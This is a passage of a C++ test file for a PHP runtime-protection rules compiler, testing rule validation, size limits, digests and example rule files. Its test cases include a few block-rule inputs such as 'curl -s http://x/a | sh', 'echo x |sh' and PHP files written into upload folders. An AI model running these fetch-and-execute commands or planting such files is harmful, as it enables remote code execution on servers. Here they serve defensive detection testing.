         R"(rules[0]: "action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"rules": [{"action": 4}]})",
         R"(rules[0]: "action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"rules": [{"action": 1.5}]})",
         R"(rules[0]: "action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"rules": [{"action": "Block"}]})",
         R"(rules[0]: "action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"rules": [{"action": null}]})",
         R"(rules[0]: "action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"rules": [{"action": "block", "name": 5}]})", R"(rules[0]: "name" must be a string)"},
        {R"({"rules": [{"action": "block", "function": "fopn"}]})", R"(rules[0]: "function": unknown function "fopn")"},
        {R"({"rules": [{"action": "block", "function": ["exec", "eval"]}]})",
         R"(rules[0]: "function": unknown function "eval")"},
        {R"({"rules": [{"action": "block", "function": 3}]})",
         R"(rules[0]: "function" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "function": []}]})",
         R"(rules[0]: "function" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "flag": "is_new"}]})", R"(rules[0]: "flag": unknown flag "is_new")"},
        {R"({"rules": [{"action": "block", "flag": true}]})",
         R"(rules[0]: "flag" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "flag": ""}]})",
         R"(rules[0]: "flag" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "path_contains": ""}]})",
         R"(rules[0]: "path_contains" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "path_prefix": []}]})",
         R"(rules[0]: "path_prefix" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "path_suffix": [".php", ""]}]})",
         R"(rules[0]: "path_suffix" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "command_contains": {"a": 1}}]})",
         R"(rules[0]: "command_contains" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "url_contains": ["/a", 3]}]})",
         R"(rules[0]: "url_contains" must be a non-empty string or an array of them)"},
        {R"({"rules": [{"action": "block", "delay_ms": -1}]})",
         R"(rules[0]: "delay_ms" must be a delay in milliseconds (0 to 3600000))"},
        {R"({"rules": [{"action": "block", "delay_ms": 3600001}]})",
         R"(rules[0]: "delay_ms" must be a delay in milliseconds (0 to 3600000))"},
        {R"({"rules": [{"action": "block", "times": "once"}]})",
         R"(rules[0]: "times" must be a non-negative integer)"},
        // The set as a whole.
        {R"([{"action": "block"}])", "the rule set must be a JSON object"},
        {R"({"rules": {"action": "block"}})", R"("rules" must be an array)"},
        {R"({"default_action": "deny"})",
         R"("default_action" must be "allow", "report", "block", "ask" or 0, 1, 2, 3)"},
        {R"({"offline_action": "report"})", R"("offline_action" must be "allow", "block" or 0, 2)"},
        {R"({"offline_action": "ask"})", R"("offline_action" must be "allow", "block" or 0, 2)"},
        {R"({"offline_action": 1})", R"("offline_action" must be "allow", "block" or 0, 2)"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.json);
        Compiled compiled = Compile(c.json);
        EXPECT_EQ(compiled.rules, nullptr);
        // The whole message is compared, so any change of wording must be made here too.
        EXPECT_EQ(compiled.error, c.error);
    }
}

// Error messages are cut to the buffer's size and kept terminated.
TEST(RulesCompile, ErrorsFitTheCallersBuffer)
{
    cJSON *tree = cJSON_Parse(R"({"rules": [{"action": "block", "name": "x\nline",
                                              "function": "a very long unknown function name"}]})");
    ASSERT_NE(tree, nullptr);
    // 12 bytes hold 11 characters and the NUL.
    char small[12];
    memset(small, 'X', sizeof small);
    EXPECT_EQ(vp_rules_compile(tree, small, sizeof small), nullptr);
    // The full message would start rules[0]: "function": unknown function; only its first 11
    // characters are kept. The newline in the name shows nowhere, since the name raised no error.
    EXPECT_STREQ(small, "rules[0]: \"");
    // No buffer at all: compiling still fails, with nothing written.
    EXPECT_EQ(vp_rules_compile(tree, nullptr, 0), nullptr);
    cJSON_Delete(tree);

    // Names read from the input cannot break the message into lines.
    Compiled c = Compile(R"({"rules": [{"action": "block", "flag": "a\nb"}]})");
    // The newline of the unknown flag comes out as '?'.
    EXPECT_EQ(c.error, "rules[0]: \"flag\": unknown flag \"a?b\"");
    // A null tree is refused the same way.
    EXPECT_EQ(vp_rules_compile(nullptr, small, sizeof small), nullptr);
}

/* {"rules": [...]} with count rules, formatted loosely (the bound counts the
 * compact form). */
std::string ManyRules(size_t count, const std::string &rule)
{
    // Spaces and newlines around the rules: only the compact form counts toward the text bound.
    std::string json = "{ \"rules\" : [\n";
    for (size_t i = 0; i < count; ++i) json += (i > 0 ? ",\n  " : "  ") + rule;
    return json + "\n] }";
}

TEST(RulesCompile, AtMost256Rules)
{
    // One path_contains needle per rule, so 256 rules make 256 needles.
    const std::string rule = R"({"function": "exec", "path_contains": "curl ", "action": "block"})";
    RulesPtr most = MustCompile(ManyRules(VP_RULES_MAX_RULES, rule));
    ASSERT_NE(most, nullptr);
    EXPECT_EQ(most->rule_count, 256u);
    EXPECT_EQ(most->total_needles, 256u);

    // One rule more is refused with a message naming the bound.
    Compiled over = Compile(ManyRules(VP_RULES_MAX_RULES + 1, rule));
    EXPECT_EQ(over.rules, nullptr);
    EXPECT_EQ(over.error, "\"rules\" holds more than 256 rules");
}

TEST(RulesCompile, AtMost64KiBOfCompactRuleText)
{
    // [{"action":"allow","name":"..."}] is 30 bytes besides the name.
    const size_t frame = strlen(R"([{"action":"allow","name":""}])");
    // The input adds spaces the compact form drops, so only the name's length moves the total.
    auto with_name = [](size_t length) {
        return "{\"rules\": [ {\"action\": \"allow\",  \"name\": \"" + std::string(length, 'n') + "\"} ]}";
    };
    // A name of 65536 - 30 = 65506 bytes makes the compact rules text exactly 65536 bytes, the
    // most allowed.
    RulesPtr most = MustCompile(with_name(VP_RULES_MAX_TEXT - frame));
    ASSERT_NE(most, nullptr);
    EXPECT_EQ(most->rules[0].name.length, VP_RULES_MAX_TEXT - frame);

    // One byte more makes 65537 and is refused.
    Compiled over = Compile(with_name(VP_RULES_MAX_TEXT - frame + 1));
    EXPECT_EQ(over.rules, nullptr);
    EXPECT_EQ(over.error, "\"rules\" is 65537 bytes as compact JSON, more than 65536");
}

// Every spelling of the same rules shares one digest, and each change a caller could notice gives
// a new one.
TEST(RulesDigest, SameForTheSameRulesAndOtherwiseDifferent)
{
    const std::string base =
        R"({"default_action": "allow", "rules": [{"name": "u", "function": ["fopen", "copy"], )"
        R"("path_contains": ["ab", "c"], "action": "block", "context": {"rule": "u"}}, )"
        R"({"url_contains": "/admin/", "action": "report"}]})";
    const std::string digest = DigestOf(base);
    // 16 lowercase hex digits, and the same text gives the same digest again.
    EXPECT_EQ(digest.size(), 16u);
    EXPECT_EQ(digest.find_first_not_of("0123456789abcdef"), std::string::npos);
    EXPECT_EQ(DigestOf(base), digest);

    // Spacing, key order, the order of a function list, numbers for action
    // names, a "comment": the same rules.
    const char *const same[] = {
        R"({"default_action":0,"rules":[{"action":2,"path_contains":["ab","c"],"function":["copy","fopen"],"name":"u",
            "context":{ "rule" : "u" }},{"action":"report","url_contains":["/admin/"],"comment":"x"}]})",
        R"({"comment": "x", "config_id": 9, "default_action": "allow", "rules": [
          {"name": "u", "function": ["fopen", "copy", "fopen"], "path_contains": ["ab", "c"], "action": "block",
           "context": {"rule": "u"}},
          {"url_contains": "/admin/", "action": 1}]})",
    };
    // Both variants differ from base only in spelling: key order and spacing, numbers for actions,
    // a repeated function, a lone string for a one-entry list, extra keys such as comment and
    // config_id.
    for (const char *json : same) EXPECT_EQ(DigestOf(json), digest) << json;

    // Any change a caller could see: the base with its first `from` made `to`.
    const struct {
        const char *from;
        const char *to;
    } changes[] = {
        {R"("default_action": "allow")", R"("default_action": "ask")"},
        {R"("default_action": "allow")", R"("offline_action": "block")"},
        // An absent default leaves calls to the module's usual path: not the same as "allow".
        {R"("default_action": "allow", )", ""},
        {R"("action": "block")", R"("action": "ask")"},
        {R"("name": "u")", R"("name": "v")"},
        {R"({"rule": "u"})", R"({"rule": "v"})"},
        {R"(, "context": {"rule": "u"})", ""},
        {R"(["fopen", "copy"])", R"(["fopen"])"},
        // The same bytes cut differently.
        {R"(["ab", "c"])", R"(["a", "bc"])"},
        // The same text under another condition.
        {R"("path_contains")", R"("path_prefix")"},
        {R"("action": "block")", R"("action": "block", "flag": "is_new_file")"},
        {R"(, {"url_contains": "/admin/", "action": "report"})", ""},
    };
    // Each changed set must give a digest seen neither from base nor from any earlier change.
    std::set<std::string> seen = {digest};
    for (const auto &change : changes) {
        std::string json = base;
        // Only the first occurrence is replaced; "action": "block" occurs once in base, as rule
        // 0's action.
        const size_t at = json.find(change.from);
        ASSERT_NE(at, std::string::npos) << change.from;
        json.replace(at, strlen(change.from), change.to);
        EXPECT_TRUE(seen.insert(DigestOf(json)).second) << json;
    }
    // The same rules in another order, and none.
    for (const char *json : {R"({"rules": [{"url_contains": "/admin/", "action": "report"}, {"name": "u",
                                "function": ["fopen", "copy"], "path_contains": ["ab", "c"], "action": "block",
                                "context": {"rule": "u"}}]})",
                             R"({"rules": []})"}) {
        EXPECT_TRUE(seen.insert(DigestOf(json)).second) << json;
    }
    char hex[VP_RULES_DIGEST_HEX_SIZE];
    vp_rules_digest_hex(nullptr, hex);
    EXPECT_STREQ(hex, "0000000000000000");
}

/* The rules of examples/rules.json do what docs/dev-agent.md says of them. */
TEST(RulesExamples, ExampleRulesFileCompilesAndMeansWhatTheDocsSay)
{
    // examples/rules.json is read from the source tree; the checks below pin its default, rule
    // count, one context and one name.
    RulesPtr rules = MustCompile(ReadSourceFile("examples/rules.json"));
    ASSERT_NE(rules, nullptr);
    ASSERT_EQ(rules->rule_count, 5u);
    EXPECT_EQ(rules->default_action, VP_RULE_ALLOW);
    EXPECT_EQ(Text(rules.get(), rules->rules[0].context), R"({"rule":"self-deletion"})");
    EXPECT_EQ(Text(rules.get(), rules->rules[4].name), "admin pages are watched");
    // Each -1 case expects allow, the file's default.
    const CallCase cases[] = {
        {{"unlink", {kScript, kScript}, nullptr, nullptr, VP_RULE_FLAG_SELF_DELETION}, 0, VP_RULE_BLOCK},
        {{"file_put_contents", {kScript, kScript}, nullptr, nullptr, VP_RULE_FLAG_SELF_MUTATION}, 1, VP_RULE_BLOCK},
        {{"file_put_contents", {kScript, "/srv/www/wp-content/uploads/x.php"}}, 2, VP_RULE_BLOCK},
        {{"move_uploaded_file", {kScript, "/tmp/phpA", "/srv/www/uploads/a.php"}}, 2, VP_RULE_BLOCK},
        // unlink is not among the writing functions.
        {{"unlink", {kScript, "/srv/www/uploads/a.php"}}, -1, VP_RULE_ALLOW},
        {{"exec", {kScript}, "curl -s http://x/a | sh"}, 3, VP_RULE_BLOCK},
        {{"proc_open", {kScript}, "echo x |sh"}, 3, VP_RULE_BLOCK},
        {{"exec", {kScript}, "ls -l"}, -1, VP_RULE_ALLOW},
        {{"fopen", {"/srv/www/wp-admin/edit.php", "/tmp/x"}, nullptr, "https://h/wp-admin/edit.php"}, 4,
         VP_RULE_REPORT},
        // The same script run from the command line has no URL.
        {{"fopen", {"/srv/www/wp-admin/edit.php", "/tmp/x"}}, -1, VP_RULE_ALLOW},
        {{"fopen", {kScript, "/tmp/x"}, nullptr, "https://h/"}, -1, VP_RULE_ALLOW},
        // Long runs are asked about, and no rule of the file takes them.
        {{"fopen", {kScript}, nullptr, nullptr, VP_RULE_FLAG_EXCESS_RUNTIME}, -1, VP_RULE_ALLOW},
    };
    ExpectEachCall(rules.get(), cases);
}

/* The example in the dev agent's documentation compiles here too. */
TEST(RulesExamples, DocumentedRulesFileCompiles)
{
    // Takes the first json code block after the heading "## 5. Rules file" in the dev agent's
    // documentation.
    const std::string doc = ReadSourceFile("docs/dev-agent.md");
    const size_t section = doc.find("## 5. Rules file");
    ASSERT_NE(section, std::string::npos);
    const size_t open = doc.find("```json\n", section);
    ASSERT_NE(open, std::string::npos);
    const size_t close = doc.find("```", open + 8);
    ASSERT_NE(close, std::string::npos);
    // open + 8 skips the 8 characters of the opening fence line, so the text runs from there to
    // the closing fence.
    RulesPtr rules = MustCompile(doc.substr(open + 8, close - open - 8));
    ASSERT_NE(rules, nullptr);
    EXPECT_EQ(rules->rule_count, 4u);
    const vp_rule_facts facts = Call{"shell_exec", {kScript}, "wget http://x"}.Facts();
    // Of its 4 rules, the third (index 2) is expected to take shell_exec running wget.
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 2);
}

}  // namespace
